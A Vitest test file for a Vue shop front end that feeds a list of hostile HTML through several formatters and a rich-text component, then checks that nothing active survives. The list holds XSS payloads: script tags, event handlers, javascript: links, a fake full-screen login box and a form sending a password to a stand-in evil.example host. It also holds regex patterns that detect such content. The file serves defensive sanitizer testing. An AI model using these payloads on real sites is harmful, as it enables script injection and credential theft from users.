// @vitest-environment jsdom
// Every screen that shows server HTML hands it to <RichText> after its own formatting: the same
// hostile text goes through each formatting step and the component, and nothing active survives.
import { readFileSync, readdirSync, statSync } from 'node:fs'
import { join, relative } from 'node:path'
import { createApp, h, nextTick } from 'vue'
import { describe, expect, it } from 'vitest'
import RichText from './rich-text.vue'
import { formatGoodsHtml, formatInfoHtml } from './htmlFormat'
import { stripDocument } from '../shop/notices'

/**
 * The pieces are joined and parsed as one document, so unclosed or misplaced tags can also affect
 * what follows them. Each alert has its own number, which tells which piece a surviving one came
 * from. Harmless text, a web picture and a colour are mixed in, so that stripping everything would
 * fail too.
 */
const HOSTILE = [
  '<script>alert(1)</script><p onclick="alert(2)" onmouseover="alert(3)">商品介绍</p>',
  '<img src="x" onerror="alert(4)"><img src="javascript:alert(5)"><img src="http://pic.example/a.jpg" width="300" style="width:300px">',
  '<a href="javascript:alert(6)">a</a><a href=" JaVaScRiPt:alert(7)">b</a><a href="data:text/html,<script>alert(8)</script>">c</a>',
  '<iframe src="http://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
  '<svg onload="alert(9)"><script>alert(10)</script><a xlink:href="javascript:alert(11)"><text>s</text></a></svg>',
  '<math><mi><mglyph><style><img src=x onerror=alert(12)></style></mglyph></mi></math>',
  '<style>body{display:none}</style><link rel="stylesheet" href="http://evil.example/x.css"><base href="http://evil.example/"><meta http-equiv="refresh" content="0;url=http://evil.example/">',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:url(javascript:alert(13))">假的登录框</div>',
  '<form action="http://evil.example/"><input name="password"><button formaction="javascript:alert(14)">确定</button></form>',
  '<span style="color:red;background-image:url(&quot;http://pic.example/b.jpg&quot;)">合法的样式</span>',
  '<html><head><title>t</title></head><body><p>文档</p></body></html>',
].join('')

// each place that shows server HTML, by the formatting its text gets before <RichText>
const PLACES: [string, (html: string) => string][] = [
  ['goods detail, article (as sent)', (html) => html],
  ['notice detail', stripDocument],
  ['promotion, auction, pre-sale and gift goods descriptions', formatGoodsHtml],
  ['operator texts (protocols, activities)', formatInfoHtml],
]

/**
 * Mounts the real component in a fresh host element and waits one tick before handing it over. The
 * checks query only inside that host, so renders from earlier cases that are still in the body do
 * not count.
 */
function render(html: string): Promise<HTMLElement> {
  const host = document.createElement('div')
  document.body.appendChild(host)
  createApp({ render: () => h(RichText, { html, lazyLoad: true }) }).mount(host)
  return nextTick().then(() => host)
}

/**
 * Elements that must be gone entirely. Links, pictures and svg are not listed: they may stay as
 * long as their attributes pass the checks below.
 */
const ACTIVE_TAGS = 'script, iframe, object, embed, style, link, base, meta, form, input, button, frame, frameset'
const URL_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'srcset', 'poster']

describe('hostile server HTML', () => {
  // The formatting step runs before the component, as on the real screens, so a step that rebuilt
  // something active from the text would show up here.
  it.each(PLACES)('%s: nothing active survives', async (_place, format) => {
    const host = await render(format(HOSTILE))
    expect(host.querySelectorAll(ACTIVE_TAGS)).toHaveLength(0)
    for (const el of host.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        expect(attr.name, `${el.tagName} ${attr.name}`).not.toMatch(/^on/i)
        // Leading blanks and mixed case are allowed for in the pattern because the sample has a
        // link written ' JaVaScRiPt:'. Among data addresses only the text kinds are refused, so a
        // data picture would pass.
        if (URL_ATTRS.includes(attr.name)) expect(attr.value, `${el.tagName} ${attr.name}`).not.toMatch(/^\s*(javascript|vbscript|data:text)/i)
      }
      const style = el.getAttribute('style') ?? ''
      // Inline styles may remain. What is refused is positioning that could lift a block over the
      // page, like the full-screen fake login box in the sample, and script inside a style.
      expect(style, el.tagName).not.toMatch(/position\s*:\s*(fixed|absolute|sticky)|expression\(|url\(\s*["']?\s*javascript/i)
    }
    // what is harmless stays: the texts, the picture from the web, the colour
    expect(host.textContent).toContain('商品介绍')
    // The formatters may rewrite the picture's width and style, so it is found by its exact
    // address alone.
    expect(host.querySelector('img[src="http://pic.example/a.jpg"]')).not.toBeNull()
    expect(host.innerHTML).toMatch(/color:\s*red/)
  })

  // Works on the source text instead of a rendered page: the checks above cover only what passes
  // through the component, so a direct HTML write elsewhere would escape them.
  it('reaches the page only through <RichText>: no other place writes HTML', () => {
    const src = join(import.meta.dirname, '..')
    const files = (dir: string): string[] =>
      readdirSync(dir).flatMap((name) => {
        const path = join(dir, name)
        // Folders are walked recursively and only .vue and .ts files are kept. Tests are left out,
        // since this very file contains the searched words in its pattern.
        return statSync(path).isDirectory() ? files(path) : /\.(vue|ts)$/.test(name) && !/\.test\.ts$/.test(name) ? [path] : []
      })
    const writers = files(src)
      .filter((f) => /v-html|\.innerHTML\s*=|outerHTML\s*=|insertAdjacentHTML|document\.write/.test(readFileSync(f, 'utf8')))
      .map((f) => relative(src, f))
    // The exact list fails in both directions: when another file starts writing HTML, and when the
    // component no longer matches the pattern, which would mean the search has gone blind.
    expect(writers).toEqual(['components/rich-text.vue'])
  })
})
